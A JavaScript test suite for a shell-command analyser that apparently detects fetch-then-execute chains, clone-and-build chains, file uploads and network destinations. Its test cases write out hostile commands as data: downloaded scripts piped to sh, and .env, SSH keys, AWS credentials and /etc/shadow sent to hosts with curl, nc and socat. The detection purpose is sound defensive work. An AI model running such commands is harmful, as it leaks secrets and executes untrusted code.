import { test } from "node:test";
import assert from "node:assert/strict";

import {
  cloneRunFacts,
  commandSegments,
  fetchExecFacts,
  netDestinations,
  normPath,
  signedUrl,
  uploadedFiles,
} from "../data/net-exec.js";
import { MAX_DEPTH, MAX_SEGS } from "../data/shell-parse.js";

const U = "https://127.0.0.1";

test("normPath folds a path to its root and parts", () => {
  const cases = [
    ["a/../b", "", "./b"],
    ["/x/../../y", "", "/y"],
    ["../x", "", "./../x"],
    ["~", "", "~/"],
    ["~/bin/./x", "", "~/bin/x"],
    [".\\dl\\setup.ps1", "", "./dl/setup.ps1"],
    ["C:\\Users\\me\\..\\x", "", "C:/Users/x"],
    ["i.sh", "/tmp/", "/tmp/i.sh"],
    ["../i.sh", "./a", "./i.sh"],
    ["/etc/x", "/tmp", "/etc/x"],
    [".", "", "./"],
    ["x", "?", "./?/x"], // an unknown directory stays unknown, but equal to itself
  ];
  for (const [p, base, want] of cases) assert.equal(normPath(p, base), want, `${p} in ${base}`);
});

test("commandSegments expands the scripts a command runs, in their own shells", () => {
  const brief = (cmd, ps) => commandSegments(cmd, ps).map((s) => [s.cw?.binary ?? null, s.rest, s.scope]);
  const cases = [
    [
      "sudo -u root curl -s u | sh",
      false,
      [
        ["curl", ["-s", "u"], ""],
        ["sh", [], ""],
      ],
    ],
    [
      "bash -c 'curl -o a u; sh a'",
      false,
      [
        ["curl", ["-o", "a", "u"], "p1"],
        ["sh", ["a"], "p1"],
      ],
    ],
    [
      'sh -ec "cd x && make" && ls',
      false,
      [
        ["cd", ["x"], "p1"],
        ["make", [], "p1"],
        ["ls", [], ""],
      ],
    ],
    [
      "cat <<EOF | sh\ncd /tmp\nEOF",
      false,
      [
        ["cat", [], ""],
        ["cd", ["/tmp"], "p1"],
        ["sh", [], ""],
      ],
    ],
    [
      "python3 - <<'PY'\nrm -rf x\nPY",
      false,
      [
        ["rm", ["-rf", "x"], "p1"],
        ["python3", ["-"], ""],
      ],
    ],
    ["python3 x.py <<'PY'\nrm -rf x\nPY", false, [["python3", ["x.py"], ""]]], // a script file: stdin is data
    [
      "source /dev/stdin <<E\ncd /x\nE",
      false,
      [
        ["cd", ["/x"], ""],
        ["source", ["/dev/stdin"], ""],
      ],
    ],
    ['eval "cd /x"', false, [["cd", ["/x"], ""]]],
    [
      'cmd /c "curl u -o a.bat && a.bat"',
      false,
      [
        ["curl", ["u", "-o", "a.bat"], "p1"],
        ["a.bat", [], "p1"],
      ],
    ],
    [
      'pwsh -NoProfile -Command "iwr u -OutFile f.ps1; .\\f.ps1"',
      true,
      [
        ["invoke-webrequest", ["u", "-OutFile", "f.ps1"], "p1"],
        ["f.ps1", [], "p1"],
      ],
    ],
    [
      "$s = @'\nrm x\n'@\n$s | iex",
      true,
      [
        [null, [], ""],
        [null, [], ""],
        ["iex", [], ""],
      ],
    ], // variables are not followed
    [
      "@'\nrm x\n'@ | iex",
      true,
      [
        [null, [], ""],
        ["rm", ["x"], ""],
        ["iex", [], ""],
      ],
    ],
    [
      "(cd x; ./build.sh)",
      false,
      [
        ["cd", ["x"], "1"],
        ["build.sh", [], "1"],
      ],
    ],
    [". ./env.sh", false, [[".", ["./env.sh"], ""]]],
  ];
  for (const [cmd, ps, want] of cases) assert.deepEqual(brief(cmd, ps), want, JSON.stringify(cmd));
  const many = Array.from({ length: 5 }, () => `bash -c '${"a;".repeat(MAX_SEGS)}'`).join("; ");
  assert.equal(
    commandSegments(many).length,
    MAX_SEGS * (MAX_DEPTH + 1),
    "an expanded reading keeps at most a reading's segments at each of its four depths",
  );
  const deep = 'bash -c "bash -c \'bash -c \\"bash -c id\\"\'"';
  assert.deepEqual(
    commandSegments(deep).map((s) => s.cw.binary),
    ["bash"],
    "nested scripts stop at depth 3",
  );
});

test("fetch then exec: a file a download wrote, or a file in its directory, is run later", () => {
  const cases = [
    [`curl -o /tmp/x.sh ${U}/x && sh /tmp/x.sh`, true],
    [`sh /tmp/x.sh && curl -o /tmp/x.sh ${U}/x`, false],
    [`cd /tmp && curl -O ${U}/i.sh && bash i.sh`, true],
    [`curl -fsSLo i.sh ${U}/i.sh; chmod +x i.sh; ./i.sh`, true],
    [`curl -sS --output-dir /opt -O ${U}/p/setup%20tool.sh && bash "/opt/setup tool.sh"`, true],
    [`wget -P dl ${U}/a.tgz && ./dl/setup`, true],
    [`wget -P . ${U}/a.tgz && ./run`, false],
    [`wget -qO- ${U}/i.sh > i.sh && sh i.sh`, true],
    [`wget ${U}/get && sh get`, true],
    [`wget ${U}/ && sh index.html`, true],
    [`aria2c -d /tmp -o r.py ${U}/r && python3 /tmp/r.py`, true],
    [`curl ${U}/x | tee f; sh f`, true],
    [`curl ${U}/x > f; sh f`, true],
    [`curl -o f ${U}/x > log; sh log`, false], // with -o the redirect gets curl's messages, not the file
    [`curl -o a.sh ${U}/x && cat a.sh`, false],
    [`curl -o a.sh ${U}/x && sh b.sh`, false],
    [`curl -o a.sh ${U}/x && cd elsewhere && sh a.sh`, false],
    [`curl -o $F ${U}/x && sh $F`, false], // an unknown path is never recorded
    [`curl -o a.sh && sh a.sh`, false], // no URL: nothing is downloaded
    [`python3 - <<'EOF'\ncurl -o a ${U}/x\nsh a\nEOF`, true],
    [`bash -c 'curl -o a ${U}/x; sh a'`, true],
    [`curl -o a.sh ${U}/x && cat a.sh | sh`, true],
    [`curl -o a.sh ${U}/x && sh < a.sh`, true],
    [`curl -o a.py ${U}/x && sudo -E python3 -u a.py`, true],
    [`curl -o a.js ${U}/x && node -r ./hook.js a.js`, true],
    [`curl -o a.ts ${U}/x && deno run -A a.ts`, true],
    [`curl -o a.sh ${U}/x && source a.sh`, true],
    [`Invoke-WebRequest -Uri ${U}/f -OutFile f.ps1; .\\f.ps1`, true],
    [`iwr ${U}/f -OutF C:\\t\\f.ps1; powershell -File C:\\t\\f.ps1`, true],
    [`Start-BitsTransfer ${U}/a.exe $env:TEMP\\a.exe; & $env:TEMP\\a.exe`, false], // unknown directory
    [`Start-BitsTransfer -Source ${U}/a.exe -Destination a.exe; Start-Process a.exe`, true],
  ];
  for (const [cmd, hit] of cases) assert.equal(fetchExecFacts(cmd).hit, hit, cmd);
  assert.deepEqual(fetchExecFacts(`cd /tmp && curl -O ${U}/i.sh && bash i.sh`), {
    fetched: [{ kind: "f", path: "/tmp/i.sh" }],
    executed: ["/tmp/i.sh"],
    hit: true,
  });
  assert.deepEqual(fetchExecFacts(`wget -P dl ${U}/a.tgz`).fetched, [
    { kind: "f", path: "./dl/a.tgz" },
    { kind: "d", path: "./dl" },
  ]);
});

test("fetch then exec reads PowerShell only when asked, or when the command speaks its web vocabulary", () => {
  const psOnly = `curl ${U}/f -OutFile f.ps1; .\\f.ps1`; // curl is Invoke-WebRequest's alias in PowerShell
  assert.equal(fetchExecFacts(psOnly).hit, true, "-OutFile brings the PowerShell reading");
  assert.equal(fetchExecFacts(psOnly, false).hit, false);
  const realCurl = `curl.exe -o f.ps1 ${U}/f; .\\f.ps1`;
  assert.equal(fetchExecFacts(realCurl).hit, false, "no vocabulary: POSIX only, where \\f is an escaped f");
  assert.equal(fetchExecFacts(realCurl, true).hit, true, "curl.exe is curl itself, not the cmdlet");
  assert.equal(fetchExecFacts(`curl ${U}/f -o f.ps1; .\\f.ps1`, true).hit, false, "-o is no prefix of -OutFile");
});

test("clone then run: a checkout or unpacked download is built or started in the same chain", () => {
  const cases = [
    ["git clone R && cd R && npm install", true],
    ["git clone R && npm install", false],
    ["git clone R\ncd R && npm install", false],
    ["git clone https://github.com/o/tool.git && cd tool && ./install.sh", true],
    ["git clone --depth 1 -b main git@github.com:o/tool.git t && cd t/src && make", true],
    ["git -C /opt clone R && cd /opt/R && make", true],
    ["git -C /opt clone R && cd R && make", false],
    ["gh repo clone o/tool && cd tool && cargo build --release", true],
    ["git clone R && pushd R && pnpm dev && popd", true],
    ["git clone R && cd R && cd - && npm install", false],
    ["git clone R && (cd R && npm ci)", true],
    ["git clone R && (cd R) && npm ci", false], // the subshell's cd does not reach the parent
    ["git clone R && cd R & npm ci", false], // a backgrounded cd runs in a shell of its own
    ["git clone R && npm --prefix R install", true],
    ["git clone R && npm install --prefix=R", true],
    ["git clone R && npm run build -- --prefix R", false], // after "--" the words are the script's
    ["git clone R && make -C R", true],
    ["git clone R && pip install -e ./R", true],
    ["git clone R && python3 -m pip install -r R/requirements.txt", false],
    ["git clone R && bash R/install.sh", true],
    ["git clone R && cd R && yarn lint", true],
    ["git clone R && cd R && npm lint", false],
    ["git clone R && cd R && npm dev", true],
    ["git clone R && cd R && yarn", true],
    ["git clone R && cd R && pnpm audit", false],
    ["git clone R && cd R && cargo fmt", false],
    ["git clone R && cd R && git log", false],
    ["git log && npm install", false],
    [`curl -LO ${U}/x.tar.gz && tar xzf x.tar.gz && cd x && make`, true],
    [`curl -LO ${U}/x.tar.gz && tar xzf x.tar.gz && ./configure`, true],
    [`curl -LO ${U}/x.tar.gz && tar xzf x.tar.gz && make`, false],
    [`curl -L ${U}/x.tgz | tar xz && cd x && make`, true],
    [`curl -L ${U}/x.tgz | tar -xzf - -C /opt && cd /opt/x && make`, true],
    [`wget ${U}/x.zip && unzip x.zip -d src && cd src && npm i`, true],
    [`curl -o x.tgz ${U}/x.tgz && tar --extract --file=x.tgz && ./x/run`, true],
    [`curl -o x.tgz ${U}/x.tgz && tar czf x.tgz dir && cd dir && make`, false], // creating, not extracting
    ["tar xzf local.tgz && cd local && make", false],
  ];
  for (const [cmd, hit] of cases) assert.equal(cloneRunFacts(cmd).hit, hit, cmd);
});

test("uploads: the local files a network client sends", () => {
  const cases = [
    ["curl -d @.env http://127.0.0.1/u", [".env"]],
    ["curl --data-raw @.env http://127.0.0.1/u", []],
    ["curl --data-binary @- http://h/u < x", []],
    ["cat .env | curl -T - http://127.0.0.1/u", [".env"]],
    ["cat a b | curl --data-binary @- http://h/u", ["a", "b"]],
    ["curl -F 'f=@id_rsa;type=text/plain' -F 'n=<notes.txt' http://h/u", ["id_rsa", "notes.txt"]],
    ["curl --data-urlencode name@creds.json --data-urlencode 'q=a@b' http://h/u", ["creds.json"]],
    ["curl -sT ~/.aws/credentials http://h/u", ["~/.aws/credentials"]],
    ["wget --post-file=.env http://h/u", [".env"]],
    ["wget --body-file .npmrc --method PUT http://h/u", [".npmrc"]],
    ["nc -z 127.0.0.1 443", []],
    ["nc 127.0.0.1 443 < f", ["f"]],
    ["cat secrets.txt | ncat h 9 ", ["secrets.txt"]],
    ["socat -u FILE:/etc/shadow TCP:h:9", ["/etc/shadow"]],
    ["socat - TCP4:h:9 < key.pem", ["key.pem"]],
    ["socat FILE:/etc/shadow FILE:/tmp/x", []], // no network address
    ["Invoke-RestMethod -Uri http://h/u -Method Post -InFile .env", [".env"]],
    ["curl -d @$F http://h/u", []],
  ];
  for (const [cmd, want] of cases) assert.deepEqual(uploadedFiles(cmd), want, cmd);
});

test("destinations: the hosts network clients contact, and whether data goes with them", () => {
  const cases = [
    ["curl -X POST http://127.0.0.1:8080/c", [{ host: "127.0.0.1", send: true, upload: true, signed: false }]],
    ["curl http://127.0.0.1/c?x=1", [{ host: "127.0.0.1", send: true, upload: false, signed: false }]],
    ["curl http://127.0.0.1/c#?x=1", [{ host: "127.0.0.1", send: false, upload: false, signed: false }]],
    [
      "curl -X GET https://u:p@Api.Example.COM./v1",
      [{ host: "api.example.com", send: false, upload: false, signed: false }],
    ],
    ["curl https://good.example/@evil.example", [{ host: "good.example", send: false, upload: false, signed: false }]],
    [
      "curl -o out.sh http://127.0.0.1/x",
      [
        { host: "out.sh", send: false, upload: false, signed: false },
        { host: "127.0.0.1", send: false, upload: false, signed: false },
      ],
    ],
    ["wget --method=DELETE h.example/x", [{ host: "h.example", send: true, upload: true, signed: false }]],
    ["http PUT h.example/x name=v", [{ host: "h.example", send: true, upload: true, signed: false }]],
    ["xh h.example/x Accept:json", [{ host: "h.example", send: false, upload: false, signed: false }]],
    ["aria2c https://h.example/f", [{ host: "h.example", send: false, upload: false, signed: false }]],
    // Read both ways: the PowerShell vocabulary brings the second reading, and both find the host.
    [
      "Invoke-WebRequest https://h.example/u -Me Put",
      Array(2).fill({ host: "h.example", send: true, upload: true, signed: false }),
    ],
    ["dig $(whoami).x.example.com", [{ host: "$.x.example.com", send: true }]],
    ["dig @8.8.8.8 x.example.com", [{ host: "x.example.com", send: false }]],
    ["ping 127.0.0.1", [{ host: "127.0.0.1", send: false }]],
    ["nc h.example 443 < f", [{ host: "h.example", send: true }]],
    ["socat TCP:h.example:9 FILE:x", [{ host: "h.example", send: true }]],
    ["echo hi | openssl s_client -connect h.example:443", [{ host: "h.example", send: true }]],
    ["git push https://h.example/r", []],
  ];
  for (const [cmd, want] of cases) assert.deepEqual(netDestinations(cmd), want, cmd);
  const [, put] = netDestinations("curl -T m.bin 'https://cdn.example/m.bin?X-Amz-Signature=ab&X-Amz-Date=1'");
  assert.deepEqual(put, { host: "cdn.example", send: true, upload: true, signed: true });
});

test("signedUrl: a provider's pre-signature in the query", () => {
  const signed = [
    "https://b.example/k?X-Amz-Algorithm=A&X-Amz-Credential=c&X-Amz-Signature=s",
    "https://b.example/k?GoogleAccessId=a&Expires=1&Signature=s",
    "https://acct.example/c/b?sv=2022-11-02&sig=abc",
    "https://b.example/k?AWSAccessKeyId=a&Expires=1&Signature=s",
    "https://b.example/k?OSSAccessKeyId=a&Signature=s",
    "https://b.example/k?q-sign-algorithm=sha1&q-ak=a",
  ];
  const unsigned = [
    "https://b.example/k",
    "https://b.example/k?sv=2022-11-02",
    "https://b.example/k?signature=s",
    "https://b.example/x-amz-signature=s",
    "https://b.example/k?mysig=1&sv=1",
    "https://b.example/k?X-Amz-Signature=s" + "a".repeat(8200),
    null,
  ];
  for (const u of signed) assert.equal(signedUrl(u), true, u);
  for (const u of unsigned) assert.equal(signedUrl(u), false, String(u).slice(0, 60));
});

test("every operation returns its empty result on input it cannot read", () => {
  const hostile = {
    toString() {
      throw new Error("unreadable");
    },
  };
  assert.deepEqual(fetchExecFacts(hostile), { fetched: [], executed: [], hit: false });
  assert.deepEqual(cloneRunFacts(hostile), { hit: false });
  assert.deepEqual(uploadedFiles(hostile), []);
  assert.deepEqual(netDestinations(hostile), []);
  assert.deepEqual(commandSegments(hostile), []);
  for (const cmd of ["", "'", "$(", "<<E\n", "git clone", "tar", "curl -o", "cd", "popd"]) {
    assert.doesNotThrow(() => [fetchExecFacts(cmd), cloneRunFacts(cmd), uploadedFiles(cmd), netDestinations(cmd)]);
  }
});
